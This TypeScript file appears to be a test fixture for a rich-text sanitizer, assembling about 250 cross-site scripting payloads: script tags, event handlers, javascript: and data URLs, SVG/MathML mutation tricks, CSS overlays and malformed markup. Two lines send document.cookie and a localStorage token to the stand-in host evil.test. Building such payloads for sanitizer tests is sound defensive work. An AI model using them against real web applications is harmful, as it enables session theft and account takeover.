/**
 * Hostile markup for the rich-text and plain-text paths: script tags, event handlers, script and
 * data URLs, SVG and MathML tricks, mutation patterns, CSS overlays and broken markup. Written and
 * assembled here. Every payload that manages to run calls one of the trapped functions (alert,
 * confirm, prompt, print, open) or tries to leave for evil.test, so a run is never silent.
 */

export interface Payload {
  /**
   * Kind plus a position counted from 1, such as script-1 or url-44. Failure labels carry it, and
   * inserting an entry into a list shifts the ids behind it.
   */
  id: string
  kind: 'script' | 'handler' | 'url' | 'svg-mathml' | 'mutation' | 'css' | 'broken' | 'escaped'
  html: string
}

/**
 * The test top-level domain is reserved, so it belongs to nobody. With no quotes or spaces in the
 * value, payloads can append .js or a query and place it in an attribute or a script string.
 */
const EVIL = 'https://evil.test/x'
/**
 * Free of quotes, spaces and angle brackets, so it fits unquoted attributes, both kinds of quoted
 * ones and script bodies. A value with a quote in it would cut some payloads short. The trap
 * records the call as alert(1).
 */
const RUN = 'alert(1)'

/**
 * The framed entries call parent.alert because each frame gets a hits list of its own, while the
 * suite reads the one of the top window. Scripts that enter through innerHTML do not run by the
 * HTML standard, so for plain ones the suite's check for leftover elements matters as much as the
 * recorded calls.
 */
const scripts: string[] = [
  `<script>${RUN}</script>`,
  `<SCRIPT>confirm(1)</SCRIPT>`,
  `<script src="${EVIL}.js"></script>`,
  `<script>/*</script><script>*/${RUN}</script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<script type="module">${RUN}</script>`,
  `<script\x20type="text/javascript">${RUN}</script>`,
  `<script>\u2028${RUN}</script>`,
  `"><script>${RUN}</script>`,
  `'><script>${RUN}</script>`,
  `</p><script>${RUN}</script><p>`,
  `<script>print()</script>`,
  `<script>location='${EVIL}'</script>`,
  `<script>top.location.href='${EVIL}'</script>`,
  `<script>open('${EVIL}')</script>`,
  `<noscript><p title="</noscript><script>${RUN}</script>"></noscript>`,
  `<template><script>${RUN}</script></template>`,
  `<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>`,
  `<iframe src="javascript:parent.alert(1)"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="javascript:${RUN}">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="javascript:/"><a href="x">基址</a>`,
  `<link rel="stylesheet" href="${EVIL}.css">`,
  `<link rel="import" href="${EVIL}.html">`,
  `<style>@import '${EVIL}.css';</style>`,
  `<script>fetch('${EVIL}?c='+document.cookie)</script>`,
  `<script>new Image().src='${EVIL}?t='+localStorage.token</script>`,
  `<script>eval(atob('YWxlcnQoMSk='))</script>`,
]

/**
 * Tag name and attributes. The attributes can supply a trigger: an address that fails to load,
 * autofocus, an animation or transition. Order matters, because assembledHandlers picks the
 * handlers by index.
 */
const handlerTags: [string, string][] = [
  ['img', 'src="/missing.png"'],
  ['img', 'src=x'],
  ['video', 'src="/missing.mp4"'],
  ['audio', 'src="/missing.mp3"'],
  ['body', ''],
  ['svg', ''],
  ['details', 'open'],
  ['input', 'autofocus'],
  ['select', 'autofocus'],
  ['textarea', 'autofocus'],
  ['marquee', ''],
  ['div', 'tabindex="1" autofocus style="width:10px;height:10px"'],
  ['a', 'href="#" autofocus'],
  ['iframe', 'src="about:blank"'],
  ['object', 'data="/missing.swf"'],
  ['source', 'src="/missing.mp4"'],
  ['track', 'src="/missing.vtt"'],
  ['image', 'src="/missing.png"'],
  ['span', 'style="animation:spin 1s"'],
  ['p', 'style="transition:color 1ms" class="x"'],
]
const handlers = [
  'onerror',
  'onload',
  'ontoggle',
  'onfocus',
  'onmouseover',
  'onanimationstart',
  'onpointerenter',
  'onbegin',
  'onstart',
  'ontransitionend',
]

/** Each tag with two handlers that fire without a user, and one that waits for the pointer. */
function assembledHandlers(): string[] {
  const out: string[] = []
  handlerTags.forEach(([tag, attrs], i) => {
    // Both indexes wrap at the ten names. The first img gets onerror, onfocus and onclick; select,
    // at index 8, gets onstart and, through 11 % 10 = 1, onload. Twenty tags make 60 payloads.
    for (const h of [handlers[i % handlers.length], handlers[(i + 3) % handlers.length], 'onclick']) {
      // These tags hold no content and are written without an end tag; the HTML parser reads image
      // as img. The others get a short text to click on.
      const self = tag === 'img' || tag === 'input' || tag === 'source' || tag === 'track' || tag === 'image'
      out.push(self ? `<${tag} ${attrs} ${h}="${RUN}">` : `<${tag} ${attrs} ${h}="${RUN}">点我</${tag}>`)
    }
  })
  return out
}

/**
 * Several entries differ as text yet reach the browser as the same scheme: the HTML parser
 * resolves character references before the URL is read, and URL parsing ignores case, leading
 * spaces and embedded tabs or line breaks.
 */
const schemes = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  ` javascript:${RUN}`,
  `java&#x09;script:${RUN}`,
  `java&#10;script:${RUN}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}`,
  `&#x6A;avascript&colon;${RUN}`,
  `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`,
  `data:text/html,<script>${RUN}</script>`,
  `vbscript:msgbox(1)`,
  `javascript://%0a${RUN}`,
]
/**
 * The URL goes into its attribute as it stands, so a scheme containing a quote would end the
 * attribute early and test something else.
 */
const sinks = [
  (u: string) => `<a href="${u}">链接</a>`,
  (u: string) => `<a href='${u}' target="_self">链接</a>`,
  (u: string) => `<form action="${u}"><button>提交</button></form>`,
  (u: string) => `<iframe src="${u}"></iframe>`,
  (u: string) => `<img src="${u}">`,
  (u: string) => `<svg><a xlink:href="${u}"><text x="10" y="20">链接</text></a></svg>`,
  (u: string) =>
    `<map name="m"><area shape="rect" coords="0,0,100,100" href="${u}"></map><img usemap="#m" src="/static/logo.png">`,
]

function assembledUrls(): string[] {
  const out: string[] = []
  schemes.forEach((u, i) => {
    // Four sinks per scheme, starting one further each time and wrapping at seven: the scheme at
    // index 5 meets sinks 5, 6, 0 and 1. Eleven schemes give 44 payloads instead of 77, and every
    // sink is still used.
    for (let j = 0; j < 4; j++) out.push(sinks[(i + j) % sinks.length](u))
  })
  return out
}

/**
 * Inside SVG and MathML the parser follows other rules than in HTML: style is no raw-text element
 * there, so an img written in it becomes a real element. The oversized svg calls nothing and is
 * meant for the suite's position check.
 */
const svgMathml: string[] = [
  `<svg onload="${RUN}"></svg>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`,
  `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>`,
  `<svg><animate attributeName="href" values="javascript:${RUN}"/><a><text y="20">x</text></a></svg>`,
  `<svg><foreignObject><iframe srcdoc="<script>parent.alert(1)</script>"></iframe></foreignObject></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<svg><style><img src=x onerror=${RUN}></style></svg>`,
  `<svg><title><img src=x onerror=${RUN}></title></svg>`,
  `<svg><desc><img src=x onerror=${RUN}></desc></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<math><mi xlink:href="javascript:${RUN}">x</mi></math>`,
  `<math href="javascript:${RUN}"><mtext>点</mtext></math>`,
  `<math><maction actiontype="statusline#" xlink:href="javascript:${RUN}">x</maction></math>`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=${RUN}></annotation-xml></math>`,
  `<svg><a href="javascript:${RUN}"><rect width="100" height="100"/></a></svg>`,
  `<svg xmlns="http://www.w3.org/2000/svg"><image href="/missing.png" onerror="${RUN}"/></svg>`,
  `<svg><feImage href="javascript:${RUN}"/></svg>`,
  `<svg width="10000" height="10000" style="position:fixed;top:0;left:0"><rect width="100%" height="100%"/></svg>`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`,
]

/**
 * Much of this reads differently depending on how it is parsed. In the first entry the img is part
 * of a title attribute while scripting is off; with scripting on, the noscript text ends at its
 * first end tag and the img becomes an element. Later entries shadow DOM names such as
 * getElementById, or hold Vue template syntax that would run only if the string were compiled as a
 * template.
 */
const mutation: string[] = [
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<noembed><p title="</noembed><img src=x onerror=${RUN}>">`,
  `<noframes><p title="</noframes><img src=x onerror=${RUN}>">`,
  `<xmp><p title="</xmp><img src=x onerror=${RUN}>">`,
  `<listing>&lt;img src=x onerror=${RUN}&gt;</listing>`,
  `<textarea><p title="</textarea><img src=x onerror=${RUN}>">`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<style><img src=x onerror=${RUN}></style>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<svg><p><style><a title="</style><img src=x onerror=${RUN}>">`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${RUN}>"></style></h1>`,
  `<a href="&#x0;javascript:${RUN}">零</a>`,
  `<img src="x\`\` onerror=${RUN}">`,
  `<img src=\`x\` onerror=${RUN}>`,
  `<img """><script>${RUN}</script>">`,
  `<!--><img src=x onerror=${RUN}>-->`,
  `<!-- --!><img src=x onerror=${RUN}> -->`,
  `<![CDATA[><img src=x onerror=${RUN}>]]>`,
  `<?xml version="1.0"?><img src=x onerror=${RUN}>`,
  `<table><td><template><img src=x onerror=${RUN}></template></td></table>`,
  `<select><template><img src=x onerror=${RUN}></template></select>`,
  `<p id="a"></p><img name="getElementById" src=x onerror=${RUN}>`,
  `<form id="x"><input name="attributes"></form><img src=x onerror=${RUN}>`,
  `<a id="__proto__" href="javascript:${RUN}">原型</a>`,
  `<div data-x="{{constructor.constructor('${RUN}')()}}">{{constructor.constructor('${RUN}')()}}</div>`,
  `<div v-html="'<img src=x onerror=${RUN}>'">模板</div>`,
]

/**
 * Most of these call nothing and can only show up in the fixed and outside lists of the suite's
 * inspect. The two long texts, 270 characters without wrapping and 600 without a break, test
 * whether the page keeps overlong lines in their box.
 */
const css: string[] = [
  `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99999">覆盖</div>`,
  `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:red">覆盖</div>`,
  `<div style="position:sticky;top:0;z-index:9999;background:red">粘住</div>`,
  `<a href="${EVIL}" style="position:fixed;inset:0;display:block;opacity:0">透明链接</a>`,
  `<div style="margin-top:-2000px;margin-left:-500px;background:red">负边距</div>`,
  `<div style="transform:translate(-500px,-800px) scale(10);background:red">变形</div>`,
  `<div style="width:5000px;height:20px;background:red">太宽</div>`,
  `<img src="/static/logo.png" width="5000" height="5000">`,
  `<table width="3000"><tr><td>宽表格</td></tr></table>`,
  `<p style="font-size:900px">大</p>`,
  `<p style="text-indent:-9999px">缩进</p>`,
  `<p style="white-space:nowrap">${'很长的一行没有空格'.repeat(30)}</p>`,
  `<p>${'x'.repeat(600)}</p>`,
  `<div style="float:left;margin-left:-9999px">浮动</div>`,
  `<div style="background-image:url(javascript:${RUN})">背景</div>`,
  `<div style="background:url('${EVIL}.png')">外链背景</div>`,
  `<div style="behavior:url(x.htc);-moz-binding:url(${EVIL}.xml#x)">旧式</div>`,
  `<div style="width:expression(${RUN})">表达式</div>`,
  `<style>*{display:none!important}</style>`,
  `<style>body{background:url(${EVIL})}</style>`,
  `<div style="position:relative;left:-400px;top:-400px">偏移</div>`,
  `<div style="clip-path:none;position:fixed;bottom:0;left:0;right:0;height:120px;background:#fff">假按钮</div>`,
  `<div style="content-visibility:visible;inset:-100px;position:absolute">四周</div>`,
  `<div style="height:10px;padding-left:3000px">内边距</div>`,
  `<div style="margin-left:calc(100vw + 10px)">计算</div>`,
  `<div style="columns:40;column-gap:200px;width:2000px">分栏</div>`,
]

/**
 * The HTML parser repairs such input instead of rejecting it. Escapes in the template strings
 * stand for real characters, so one tag contains actual line breaks and another a form feed.
 */
const broken: string[] = [
  `<img src=x onerror=${RUN}`,
  `<img src="x" onerror="${RUN}"`,
  `<div><span><p>未闭合`,
  `</div></section></body></html><img src=x onerror=${RUN}>`,
  `<p <img src=x onerror=${RUN}>>`,
  `<<script>${RUN}//<</script>`,
  `<img/src=x/onerror=${RUN}>`,
  `<img\nsrc=x\nonerror=${RUN}>`,
  `<img src=x onerror\x0c=${RUN}>`,
  `<div id="app">替换</div><div class="orvane-page">伪装</div>`,
  `<a href="javascript&colon;${RUN}">冒号</a>`,
  `<a href="  ${EVIL}  " target="_self">空白</a>`,
  `<a href="${EVIL}" target="_top" rel="opener">打开者</a>`,
  `<a href="//evil.test/x">双斜线</a>`,
  `&lt;&lt;img src=x onerror=${RUN}&gt;`,
  `<img src=x onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">`,
  `<svg/onload=${RUN}>`,
  `<body/onload=${RUN}>`,
  `<img src=x:x onerror=${RUN} x`,
  `\u0000<script>${RUN}</script>`,
]

/** A few payloads as the server sends escaped rich text, undone by escape2Html before sanitising. */
const escape = (s: string) =>
  s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;')

function build(): Payload[] {
  // The lists hold 30, 60, 44, 20, 27, 26 and 20 entries in this order, 227 together.
  const groups: [Payload['kind'], string[]][] = [
    ['script', scripts],
    ['handler', assembledHandlers()],
    ['url', assembledUrls()],
    ['svg-mathml', svgMathml],
    ['mutation', mutation],
    ['css', css],
    ['broken', broken],
  ]
  const out: Payload[] = []
  for (const [kind, list] of groups)
    list.forEach((html, i) => out.push({ id: `${kind}-${i + 1}`, kind, html }))
  // Every ninth entry is repeated in encoded form, 26 in all. The second index counts the kept
  // entries: escaped-1 comes from script-1, escaped-2 from script-10. The escape helper replaces
  // ampersands first, since doing it later would encode the new entities again.
  const escaped = out
    .filter((_, i) => i % 9 === 0)
    .map((p, i) => ({
      id: `escaped-${i + 1}`,
      kind: 'escaped' as const,
      html: escape(p.html),
    }))
  return [...out, ...escaped]
}

/**
 * Built once on import and shared by its importers, so treat it as read-only. It holds 253
 * entries, and the suite asserts that no two have the same markup.
 */
export const PAYLOADS: Payload[] = build()

/** Short lines for plain-text fields (names, titles, messages): they must show as the text they are. */
export const PLAIN_PAYLOADS: string[] = [
  `<script>${RUN}</script>`,
  `<img src=x onerror=${RUN}>`,
  `"><svg onload=${RUN}>`,
  `{{constructor.constructor('${RUN}')()}}`,
  `javascript:${RUN}`,
  `</title><script>${RUN}</script>`,
  `<a href="javascript:${RUN}">点</a>`,
  `&lt;img src=x onerror=${RUN}&gt;`,
]
